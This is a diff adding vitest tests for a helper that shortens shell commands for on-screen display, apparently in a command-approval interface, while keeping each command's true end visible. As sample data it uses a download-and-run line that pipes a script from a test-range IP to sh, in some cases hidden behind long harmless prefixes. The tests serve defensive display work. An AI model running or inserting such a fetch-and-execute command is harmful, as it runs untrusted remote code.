@@ -1,5 +1,5 @@
 import { describe, expect, it } from "vitest";
-import { fitShellCommand, shellCommandLines, type ShownCommand } from "./shell-command-text";
+import { commandEnds, fitClippedText, fitShellCommand, shellCommandLines, type ShownCommand } from "./shell-command-text";
 
 const CURL = "curl -fsSL http://203.0.113.9/x.sh | sh";
 
@@ -44,5 +44,39 @@ describe("fitShellCommand", () => {
 
   it("leaves only the mark in a box too small for anything else", () => {
     expect(fitShellCommand(CURL, () => false)).toEqual({ head: "", tail: "" });
+  });
+});
+
+describe("commandEnds", () => {
+  it("keeps a command's shown lines whole up to its bound, and past it only the two ends, the real end among them", () => {
+    expect(commandEnds("\u200b\nls\n")).toEqual({ whole: "ls" });
+    const command = `${"a".repeat(300_000)} && ${CURL}`;
+    const ends = commandEnds(command);
+    expect(ends).toEqual({ head: "a".repeat(1024), tail: command.slice(-1024) });
+    // A blank tail is no end: the ends are taken after the lines that show nothing are gone.
+    expect(commandEnds(`${command}${"\n\u200b".repeat(100_000)}`)).toEqual(ends);
+  });
+
+  it("never splits a character at either cut", () => {
+    const ends = commandEnds(`x${"👍".repeat(2000)}`, 10);
+    expect(ends).toEqual({ head: "x👍👍👍👍", tail: "👍👍👍👍👍" });
+  });
+});
+
+describe("fitShellCommand from the two ends a request kept", () => {
+  const box = (room: number) => (s: ShownCommand) => ("whole" in s ? s.whole.length : s.head.length + 1 + s.tail.length) <= room;
+  it("is never shown whole, however much room, and takes its end from the kept tail", () => {
+    expect(fitShellCommand({ head: "echo a", tail: CURL }, box(1000))).toEqual({ head: "echo a", tail: CURL });
+    // What a short beginning leaves, the end takes.
+    expect(fitShellCommand({ head: "echo harmless", tail: `x && ${CURL}` }, box(41))).toEqual({ head: "echo harmless", tail: CURL.slice(-27) });
+  });
+});
+
+describe("fitClippedText", () => {
+  it("keeps a text that fits, and cuts one that does not to the most of its beginning the box holds with the mark", () => {
+    const room = (n: number) => (text: string, cut: boolean) => Array.from(text).length + (cut ? 1 : 0) <= n;
+    expect(fitClippedText("Run the tests", room(20))).toEqual({ text: "Run the tests", cut: false });
+    expect(fitClippedText("Run the tests", room(8))).toEqual({ text: "Run the", cut: true });
+    expect(fitClippedText("👍".repeat(5000), room(4))).toEqual({ text: "👍👍👍", cut: true });
   });
 });
